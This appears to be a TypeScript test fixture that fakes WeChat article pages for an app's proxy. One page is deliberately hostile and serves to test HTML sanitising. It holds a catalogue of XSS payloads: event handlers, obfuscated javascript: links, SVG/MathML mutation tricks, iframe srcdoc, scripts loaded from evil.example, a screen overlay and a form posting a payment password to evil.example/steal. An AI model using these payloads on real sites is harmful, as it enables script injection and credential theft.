// The article proxy's stand-in: the official-account pages it "fetches", by their full address.
// Their pictures are given only by "data-src" (the real pages load them lazily) and live on the
// app origin's placeholder pictures; one page is hostile from top to bottom.

/** The name the proxy's requests are recorded and scripted under. */
export const ARTICLE_PROXY = 'articleProxy'

/** The path on the API origin after which the proxy takes the full address of a page. */
export const ARTICLE_PROXY_PATH = '/__proxy/'

export const OFFICIAL_ARTICLE = 'https://mp.weixin.qq.com/s/fake-article-1'
export const HOSTILE_ARTICLE = 'https://mp.weixin.qq.com/s/fake-hostile'
/** an address the proxy knows nothing of: it answers 404 */
export const MISSING_ARTICLE = 'https://mp.weixin.qq.com/s/fake-missing'

// a 1×1 transparent GIF: what the real pages put in src until their script swaps in data-src
const BLANK = 'data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7'

function page(title: string, body: string): string {
  return `<!DOCTYPE html><html><head><meta charset="utf-8"><meta name="viewport" content="width=device-width,initial-scale=1">
<title>${title}</title><link rel="stylesheet" href="https://res.wx.qq.com/fake/article.css">
<style>.rich_media_content{visibility:hidden}</style>
<script>window.__articleScript = 1</script></head>
<body id="activity-detail" class="zh_CN"><div id="js_article" class="rich_media">
<h1 class="rich_media_title" id="activity-name">${title}</h1>
<div class="rich_media_meta_list"><span class="rich_media_meta rich_media_meta_nickname">麦穗学院</span></div>
<div class="rich_media_content" id="js_content" style="visibility: hidden;">${body}</div>
</div><script>document.getElementById('js_content').style.visibility = 'visible'</script></body></html>`
}

function officialArticle(appOrigin: string): string {
  const pic = (name: string) => `${appOrigin}/fakeimg/${name}.svg`
  return page(
    '如何开好你的第一家店',
    [
      '<section style="margin: 0 0 16px; text-align: justify; color: #333;"><p>开店的第一步，是想清楚卖给谁。先从身边的朋友开始，记下他们常买的东西。</p></section>',
      `<figure><img class="rich_pages wxw-img" data-src="${pic('college-1')}" data-ratio="0.5" data-w="1080" alt="选品" data-test="article-pic"><figcaption>从熟悉的品类开始选品</figcaption></figure>`,
      '<section><h2 style="font-size: 18px; color: #e82c50;">一、选品</h2><p>挑三到五件<strong>自己用过</strong>的好物，写下你的真实感受。</p></section>',
      `<p style="text-align: center;"><img data-src="${pic('college-2')}" src="${BLANK}" alt="分享"></p>`,
      '<section><h2 style="font-size: 18px; color: #e82c50;">二、分享</h2><p>每天固定时间分享，坚持一个月，好友自然会来问。</p>',
      '<blockquote>好东西，是分享出来的。</blockquote></section>',
      '<p><a href="https://m.maisuiji.example.com/college/more.html" data-test="article-link">阅读更多店主故事</a></p>',
    ].join(''),
  )
}

/** Everything a fetched page could try; none of it may run, cover the header or take the app away. */
function hostileArticle(appOrigin: string): string {
  const pic = `${appOrigin}/fakeimg/college-3.svg`
  return page(
    '夏季选品指南',
    [
      '<p data-test="hostile-first">夏季选品，先看防晒和清凉。</p>',
      `<p><img data-src="${pic}" alt="夏季" onload="window.__pwned = 'onload'" onerror="window.__pwned = 'onerror'"></p>`,
      '<script>window.__pwned = "script"</script><script src="https://evil.example/x.js"></script>',
      '<p onclick="window.__pwned = \'onclick\'" onmouseover="window.__pwned = \'hover\'">点我领取优惠</p>',
      // overlays: by inline style, by the widget kit's own classes, by a style sheet
      '<div style="position: fixed; top: 0; left: 0; right: 0; height: 200px; z-index: 99999; background-color: red;" data-test="overlay">假标题栏</div>',
      '<div class="van-overlay van-nav-bar" style="z-index: 99999">盖住</div>',
      '<style>@import "https://evil.example/x.css"; .landing__header { display: none !important } body { background: red }</style>',
      '<link rel="import" href="https://evil.example/x.html"><link rel="stylesheet" href="https://evil.example/y.css">',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
      // links: script schemes in every spelling, and one honest outside link
      '<p><a href="JaVaScRiPt:window.__pwned=\'upper\'">大写脚本链接</a> <a href="java\tscript:window.__pwned=\'tab\'">拆开的脚本链接</a> ',
      '<a href="&#106;avascript:window.__pwned=\'entity\'">实体脚本链接</a> <a href="data:text/html,<script>parent.__pwned=1</script>">数据链接</a> ',
      '<a href="/home">站内链接</a> <a href="https://example.com/outside" data-test="outside-link">外部链接</a></p>',
      // svg and mathml nesting (mutation-style tricks)
      '<svg><style><img src=x onerror="window.__pwned=\'svg\'"></style></svg>',
      '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'math\'"></style></mglyph></table></mtext></math>',
      '<svg><foreignObject><p>异物</p><img src=x onerror="window.__pwned=\'foreign\'"></foreignObject></svg>',
      '<iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe><iframe src="https://evil.example/"></iframe>',
      '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
      '<form action="https://evil.example/steal"><input name="pwd" placeholder="输入支付密码"><button formaction="javascript:window.__pwned=\'form\'">提交</button></form>',
      '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'noscript\'>"></p></noscript>',
      '<template><img src=x onerror="window.__pwned=\'template\'"></template>',
      `<img id="location" name="cookie" data-src="${pic}" srcset="https://evil.example/x.png 2x" alt="">`,
      '<p data-test="hostile-last">以上就是本期的夏季选品。</p>',
    ].join(''),
  )
}

export interface ProxyPage {
  status: number
  body: string
}

/** What the proxy answers for a page's full address. */
export function proxiedPage(address: string, appOrigin: string): ProxyPage {
  if (address === OFFICIAL_ARTICLE) return { status: 200, body: officialArticle(appOrigin) }
  if (address === HOSTILE_ARTICLE) return { status: 200, body: hostileArticle(appOrigin) }
  return { status: 404, body: `<!DOCTYPE html><title>404</title><p>Not found: ${address.replace(/[<>&"']/g, '')}</p>` }
}
